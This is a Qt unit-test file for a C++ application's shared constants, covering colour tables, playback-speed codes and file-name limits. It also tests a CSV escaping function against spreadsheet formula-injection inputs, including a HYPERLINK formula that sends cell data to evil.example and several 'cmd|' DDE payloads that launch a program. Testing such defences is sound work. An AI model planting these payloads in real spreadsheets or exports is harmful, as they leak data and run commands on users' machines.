// The shared constant tables: colours, playback-speed labels and codes, file-name characters;
// the CSV cell rule and picture file names that every export uses.
#include <QColor>
#include <QtTest>

#include "color_table.h"
#include "common_constants.h"
#include "csv_text.h"
#include "test_main.h"

namespace tst_common_constants {

namespace {

// The table arrives as a bare pointer that carries no length, so size must be no larger than the
// table's entry count; the copy gives QCOMPARE a list it can compare as a whole.
QStringList Labels(const QString* table, int size)
{
    QStringList labels;
    for (int i = 0; i < size; ++i)
        labels << table[i];
    return labels;
}

QList<int> Codes(const int* table, int size)
{
    QList<int> codes;
    for (int i = 0; i < size; ++i)
        codes << table[i];
    return codes;
}

} // namespace

// Qt Test runs the private slots in declaration order; a slot with a matching _data function runs
// once for each row that function adds.
class TstCommonConstants : public QObject
{
    Q_OBJECT
private slots:
    void colors_data();
    void colors();
    void colorTable();
    void speedTables_data();
    void speedTables();
    void fileNameChars();
    void csvCells_data();
    void csvCells();
    void longPictureNames_data();
    void longPictureNames();
};

// A sample of entries; equal colours under different indexes stay separate entries.
void TstCommonConstants::colors_data()
{
    QTest::addColumn<int>("index");
    QTest::addColumn<QColor>("color");
    QTest::newRow("0 first") << 0 << QColor("#344257");
    QTest::newRow("1 current row") << 1 << QColor("#4f6381");
    QTest::newRow("7 row text") << 7 << QColor("#ffffff");
    QTest::newRow("13") << 13 << QColor("#c33333");
    QTest::newRow("28") << 28 << QColor("#5e6a7a");
    QTest::newRow("37 same as 13") << 37 << QColor("#c33333");
    QTest::newRow("53 light grey") << 53 << QColor("#c0c0c0");
    QTest::newRow("59 transparent") << 59 << QColor(0, 0, 0, 0);
    QTest::newRow("62 same as 0") << 62 << QColor("#344257");
    QTest::newRow("77") << 77 << QColor("#00ff00");
    QTest::newRow("99") << 99 << QColor("#b6babd");
    QTest::newRow("103") << 103 << QColor("#0ef409");
    QTest::newRow("106 cell line") << 106 << QColor("#263040");
    QTest::newRow("108 last") << 108 << QColor("#ff0000");
}

void TstCommonConstants::colors()
{
    QFETCH(int, index);
    QFETCH(QColor, color);
    // Comparing the packed value brings alpha into the check: row 59 expects 0x00000000, which an
    // opaque black (0xff000000) would not match.
    QCOMPARE(UI_COLOR_TABLE[index].rgba(), color.rgba());
}

// 109 entries, every one opaque RGB but the transparent entry 59.
void TstCommonConstants::colorTable()
{
    // The loop below relies on this count. sizeof gives the entry count because the table is
    // visible here as an array, not a pointer.
    QCOMPARE(int(sizeof(UI_COLOR_TABLE) / sizeof(UI_COLOR_TABLE[0])), 109);
    for (int index = 0; index < 109; ++index) {
        // The index is passed as the failure message, since a failed check inside a loop would
        // otherwise not tell which entry was wrong.
        QVERIFY2(UI_COLOR_TABLE[index].isValid(), qPrintable(QString::number(index)));
        QCOMPARE(UI_COLOR_TABLE[index].spec(), QColor::Rgb);
        QCOMPARE(UI_COLOR_TABLE[index].alpha(), index == 59 ? 0 : 255);
    }
}

void TstCommonConstants::speedTables_data()
{
    const QStringList twelve{"-16", "-8", "-4", "-2", "-1", "1/4", "1/2", "1", "2", "4", "8", "16"};
    // Codes are matched to labels by position, so both lists must keep the same order: 304 belongs
    // to "-16", 3 to "1" and 204 to "16".
    const QList<int> playbackCodes{304, 303, 105, 104, 103, 1, 2, 3, 4, 5, 203, 204};

    QTest::addColumn<QStringList>("labels");
    QTest::addColumn<QList<int>>("codes");
    QTest::addColumn<QStringList>("expectedLabels");
    QTest::addColumn<QList<int>>("expectedCodes");
    QTest::addColumn<int>("normalPosition");

    QTest::newRow("playback") << Labels(PLAYBACK_SPEED_TEXT, 12) << Codes(PLAYBACK_SPEED_VALUE, 12) << twelve
                              << playbackCodes << 7;
    QTest::newRow("sync") << Labels(SYNC_PLAYBACK_SPEED_TEXT, 12) << Codes(SYNC_PLAYBACK_SPEED_VALUE, 12) << twelve
                          << playbackCodes << 7;
    // The wall table has the same labels but differs from the playback codes at two positions:
    // "-4" is 302 instead of 105, and "4" is 202 instead of 5.
    QTest::newRow("wall") << Labels(WALL_PLAYBACK_SPEED_TEXT, 12) << Codes(WALL_PLAYBACK_SPEED_VALUE, 12) << twelve
                          << QList<int>{304, 303, 302, 104, 103, 1, 2, 3, 4, 202, 203, 204} << 7;
    // Here the codes simply run on from 3, so "8" is 6 and "16" is 7, while the playback table
    // uses 203 and 204 for the same labels. Normal speed comes first, hence position 0.
    QTest::newRow("forward") << Labels(FORWARD_SPEED_TEXT, 5) << Codes(FORWARD_SPEED_VALUE, 5)
                             << QStringList{"1", "2", "4", "8", "16"} << QList<int>{3, 4, 5, 6, 7} << 0;
}

void TstCommonConstants::speedTables()
{
    QFETCH(QStringList, labels);
    QFETCH(QList<int>, codes);
    QFETCH(QStringList, expectedLabels);
    QFETCH(QList<int>, expectedCodes);
    QFETCH(int, normalPosition);
    QCOMPARE(labels, expectedLabels);
    QCOMPARE(codes, expectedCodes);
    // Code 3 (normal speed) sits under label "1".
    QCOMPARE(codes.indexOf(3), normalPosition);
    QCOMPARE(labels.at(normalPosition), QString("1"));
}

void TstCommonConstants::fileNameChars()
{
    // With the escapes read, the literal holds nine characters: backslash, slash, colon, asterisk,
    // question mark, double quote, both angle brackets and the bar.
    QCOMPARE(QString::fromStdString(INVALID_FILENAME_CHARS), QString("\\/:*?\"<>|"));
    QCOMPARE(INVALID_FILENAME_CHARS.size(), size_t(9));
}

// Two steps are pinned down. A text that starts with =, +, -, @, tab or carriage return gets a
// leading apostrophe, unless it is a plain signed number or only signs. A cell with a comma, a
// double quote or a carriage return is then put in quotes.
void TstCommonConstants::csvCells_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QString>("cell");
    QTest::newRow("=") << "=1+1" << "'=1+1";
    // The apostrophe ends up inside the outer quotes, and each quote of the text is doubled.
    QTest::newRow("= with quotes") << "=HYPERLINK(\"http://evil.example/?\"&A1,\"Open\")"
                                   << "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"Open\"\")\"";
    QTest::newRow("+") << "+cmd|' /C calc'!A0" << "'+cmd|' /C calc'!A0";
    QTest::newRow("-") << "-2+3+cmd|' /C calc'!A0" << "'-2+3+cmd|' /C calc'!A0";
    QTest::newRow("@") << "@SUM(1+1)*cmd|' /C calc'!A0" << "'@SUM(1+1)*cmd|' /C calc'!A0";
    QTest::newRow("tab") << "\t=1+1" << "'\t=1+1";
    QTest::newRow("carriage return") << "\r=1+1" << "\"'\r=1+1\"";
    QTest::newRow("sign and text") << "+86 138 0000" << "'+86 138 0000";
    QTest::newRow("lone sign") << "-" << "-";
    QTest::newRow("dashes") << "--" << "--";
    // A point with no digit after it does not count as a number, so this is prefixed while "+3.5"
    // is left alone.
    QTest::newRow("sign and point") << "-1." << "'-1.";
    QTest::newRow("negative number") << "-12" << "-12";
    QTest::newRow("signed decimal") << "+3.5" << "+3.5";
    QTest::newRow("number") << "42" << "42";
    QTest::newRow("speed") << "60km/h" << "60km/h";
    QTest::newRow("time") << "2026-03-31 09:59:59" << "2026-03-31 09:59:59";
    QTest::newRow("path") << "/tmp/x/Image/1.jpg" << "/tmp/x/Image/1.jpg";
    QTest::newRow("empty") << "" << "";
    QTest::newRow("formula character inside") << "a=b+c@d" << "a=b+c@d";
    QTest::newRow("comma") << "Gate, north" << "\"Gate, north\"";
    QTest::newRow("leading space") << " =1" << " =1";
}

void TstCommonConstants::csvCells()
{
    QFETCH(QString, text);
    QFETCH(QString, cell);
    QCOMPARE(CsvField(text), cell);
}

// The expected names follow from a limit of 240 bytes, extension included: 236 letters plus the 4
// of ".jpg" make exactly 240, so the last row stays unchanged.
void TstCommonConstants::longPictureNames_data()
{
    QTest::addColumn<QString>("name");
    QTest::addColumn<QString>("file");
    QTest::newRow("300 characters") << QString(296, 'a') + ".jpg" << QString(236, 'a') + ".jpg";
    // The 300 characters after the point are too long to be kept as an extension, so the cut falls
    // at the end: 2 + 238 = 240.
    QTest::newRow("long tail, no extension") << "x." + QString(300, 'b') << "x." + QString(238, 'b');
    // The limit counts bytes, not characters. This character takes three in UTF-8, so 78 of them
    // plus ".png" make 238, and a 79th would reach 241.
    QTest::newRow("two-byte characters") << QString(200, QChar(0x4e2d)) + ".png" << QString(78, QChar(0x4e2d)) + ".png";
    QTest::newRow("fits") << QString(236, 'c') + ".jpg" << QString(236, 'c') + ".jpg";
}

// A name the file system would refuse is shortened before its extension.
void TstCommonConstants::longPictureNames()
{
    QFETCH(QString, name);
    QFETCH(QString, file);
    QCOMPARE(SafeFileName(name), file);
    // The name is entered as already taken, so the result is measured in the collision case: a
    // 240-byte name leaves 15 bytes for whatever makes it distinct.
    QSet<QString> taken{file.toLower()};
    QVERIFY(DistinctFileName(file, taken).toLocal8Bit().size() <= 255);
}

// The .moc include after this line is needed because the Q_OBJECT class is declared in a .cpp and
// not in a header.
HALVERN_TEST_GUILESS_MAIN(TstCommonConstants)
#include "tst_common_constants.moc"
} // namespace tst_common_constants
